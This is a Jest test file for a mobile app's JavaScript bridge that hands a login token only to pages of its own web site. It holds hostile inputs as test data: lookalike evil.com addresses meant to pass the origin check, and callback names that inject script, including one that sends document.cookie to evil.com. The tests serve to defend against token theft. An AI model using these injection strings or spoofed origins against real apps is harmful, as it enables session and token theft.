import { Platform } from 'react-native';

import { setBuildSettingsForTesting } from '../../AppConstants';
import { memoryPreferenceStore } from '../../store/memoryStores';
import { resetStorageForTesting, Storage } from '../../store/Storage';
import { TokenHelper } from '../../store/TokenHelper';
import { BrowserDouble } from '../../../platform/browser/BrowserDouble';
import { BridgeMessage } from './BridgeMessage';
import { JsBridge, SCRIPT_CHANNEL } from './JsBridge';
import { testPlatform } from '../../../testing/platforms';

/** What the bridge names the platform under test. */
const PLATFORM_TYPE = testPlatform();
const BASE = 'https://hotline.example/velnora-mobile';
const INSIDE = `${BASE}/#/articleDetail/1?cfgContentType=1&status=-99`;

// The sender check compares against the configured base, so this has to run before any test that
// expects a token or a login.
beforeAll(() => setBuildSettingsForTesting({ HOTLINE_MOBILE_WEB_BASE: BASE }));

let debug: jest.SpyInstance;

beforeEach(async () => {
  // Keeps the debug output quiet and also records it, which the handle test uses to search the
  // printed lines for the token.
  debug = jest.spyOn(console, 'log').mockImplementation(() => undefined);
  // Replaced before init so that a token saved by one test does not leave the next one logged in.
  resetStorageForTesting({ preferences: memoryPreferenceStore(), secrets: null });
  await Storage.init();
});

afterEach(() => debug.mockRestore());

function pageAt(url: string | null, callback = 'bridge.receive'): BrowserDouble {
  return new BrowserDouble(url, { channel: SCRIPT_CHANNEL }).define(callback);
}

describe('BridgeMessage', () => {
  it.each([
    ['every field', { code: 101, callbackName: 'cb', params: { a: 1 } }, [101, 'cb', { a: 1 }]],
    ['nothing', {}, [null, null, null]],
    ['a null code, read on', { code: null, callbackName: 'cb' }, [null, 'cb', null]],
    ['a code in text stops at once', { code: '101', callbackName: 'cb', params: {} }, [null, null, null]],
    ['a fractional code stops at once', { code: 101.5, callbackName: 'cb' }, [null, null, null]],
    ['a numeric name stops after the code', { code: 100, callbackName: 7, params: {} }, [100, null, null]],
    ['a list as params', { code: 101, callbackName: 'cb', params: [1] }, [101, 'cb', null]],
  ])('fromJson reads %s', (_case, json, [code, callbackName, params]) => {
    // The cast lets rows with wrongly typed values reach fromJson, which has to sort them out at
    // run time.
    const message = BridgeMessage.fromJson(json as Record<string, unknown>);
    expect([message.code, message.callbackName, message.params]).toEqual([code, callbackName, params]);
  });

  it('has the debug text form', () => {
    expect(new BridgeMessage(101, 'cb', { a: 1 }).toString()).toBe('code: 101\nfunction name: cb\nparms:{"a":1}');
    expect(new BridgeMessage().toString()).toBe('code: null\nfunction name: null\nparms:null');
  });

  // The first four are valid JSON but not objects, so parse throws its own TypeError. The last two
  // already fail in JSON.parse.
  it.each(['[1]', '"text"', '101', 'null', '{code: 101}', ''])('parse refuses %j', (text) => {
    expect(() => JsBridge.parse(text)).toThrow();
  });
});

describe('JsBridge.returnToken', () => {
  const ask = new BridgeMessage(101, 'bridge.receive');

  it('gives a page of the mobile web site the token and the platform', () => {
    TokenHelper.saveToken('tok-123');
    const page = pageAt(INSIDE);
    JsBridge.returnToken(ask, page, page.sender());
    expect(page.calls).toEqual([{ name: 'bridge.receive', args: [{ token: 'tok-123', platformType: PLATFORM_TYPE }] }]);
  });

  it('names every platform but iOS "android", the web build too', () => {
    // No Jest project runs as the web build; its branch is switched to here.
    const os = jest.replaceProperty(Platform, 'OS', 'web');
    TokenHelper.saveToken('tok-123');
    const page = pageAt(INSIDE);
    JsBridge.returnToken(ask, page, page.sender());
    expect(page.calls[0].args).toEqual([{ token: 'tok-123', platformType: 'android' }]);
    os.restore();
  });

  it('answers an empty text to a hotline page whose channel gave no key to seal the token to', () => {
    TokenHelper.saveToken('tok-123');
    const page = pageAt(INSIDE);
    JsBridge.returnToken(ask, page, page.sender({ answerKey: null }));
    expect(page.calls).toEqual([{ name: 'bridge.receive', args: [''] }]);
  });

  it('answers an empty text when nobody is logged in', () => {
    const page = pageAt(INSIDE);
    JsBridge.returnToken(ask, page, page.sender());
    expect(page.calls).toEqual([{ name: 'bridge.receive', args: [''] }]);
  });

  // Each address resembles the base but differs in a part that counts: the path boundary, the
  // host, the user info or the scheme. null is a sender without a known address. The callback is
  // still called, so the page gets an answer rather than silence.
  it.each([
    'https://hotline.example/velnora-mobile-evil/steal.html',
    'https://hotline.example.evil.com/velnora-mobile/',
    'https://hotline.example@evil.com/velnora-mobile/',
    'https://evil.com/?next=https://hotline.example/velnora-mobile/',
    'http://hotline.example/velnora-mobile/',
    null,
  ])('answers an empty text to a logged-in user on %s', (url) => {
    TokenHelper.saveToken('tok-123');
    const page = pageAt(url);
    JsBridge.returnToken(ask, page, page.sender());
    expect(page.calls).toEqual([{ name: 'bridge.receive', args: [''] }]);
    // A script from scriptUnderBase carries the token in its text even when its other branch runs.
    // Searching the raw scripts shows that no such script was built for these senders.
    expect(page.scripts.join('')).not.toContain('tok-123');
  });

  // The name is pasted into the script as it stands, so only a plain or dotted identifier may
  // pass. For any other name not even the empty answer is sent, since that would run the same
  // text. The name with a trailing line break fails because `$` matches only at the very end.
  it.each([
    "bridge.receive(document.title='x');void",
    'bridge.receive;fetch("https://evil.com/"+document.cookie)',
    'bridge["receive"]',
    'bridge.receive()',
    '(bridge.receive)',
    'bridge..receive',
    '.bridge',
    '1bridge',
    'bridge receive',
    'bridge.receive\n',
    '',
    null,
  ])('runs nothing for the callback name %j', (name) => {
    TokenHelper.saveToken('tok-123');
    const page = pageAt(INSIDE);
    JsBridge.returnToken(new BridgeMessage(101, name), page, page.sender());
    expect(page.scripts).toEqual([]);
  });

  it.each(['receive', '$cb', '_cb2', 'app.bridge.$receive'])('calls the page function %s', (name) => {
    TokenHelper.saveToken('tok-123');
    const page = pageAt(INSIDE, name);
    JsBridge.returnToken(new BridgeMessage(101, name), page, page.sender());
    expect(page.calls).toEqual([{ name, args: [{ token: 'tok-123', platformType: PLATFORM_TYPE }] }]);
  });
});

describe('JsBridge.handle', () => {
  const context = () => ({ pushNamed: jest.fn<void, [string]>() });

  it('answers code 101 and opens the SMS login for code 100 on the mobile web site', async () => {
    TokenHelper.saveToken('tok-1');
    const nav = context();
    const page = pageAt(INSIDE);
    await JsBridge.handle(nav, new BridgeMessage(101, 'bridge.receive'), page, page.sender());
    await JsBridge.handle(nav, new BridgeMessage(100, 'bridge.receive'), page, page.sender());
    expect(page.calls).toEqual([{ name: 'bridge.receive', args: [{ token: 'tok-1', platformType: PLATFORM_TYPE }] }]);
    expect(nav.pushNamed.mock.calls).toEqual([['pagephonevercodelogin']]);
    // The debug output names the message but never the token.
    const lines = debug.mock.calls.map((c) => String(c[0]));
    expect(lines).toContain('h5交互的内容为\ncode: 101\nfunction name: bridge.receive\nparms:null');
    expect(lines.join('\n')).not.toContain('tok-1');
  });

  it('ignores code 100 from a page outside the mobile web site, and other codes anywhere', async () => {
    const nav = context();
    const outside = pageAt('https://evil.com/velnora-mobile/');
    await JsBridge.handle(nav, new BridgeMessage(100, 'bridge.receive'), outside, outside.sender());
    const inside = pageAt(INSIDE);
    // These codes come from an inside page, so it is the code and not the sender that makes handle
    // do nothing.
    for (const code of [null, 0, 102, 1]) await JsBridge.handle(nav, new BridgeMessage(code, 'bridge.receive'), inside, inside.sender());
    expect(nav.pushNamed).not.toHaveBeenCalled();
    expect([...outside.scripts, ...inside.scripts]).toEqual([]);
  });
});
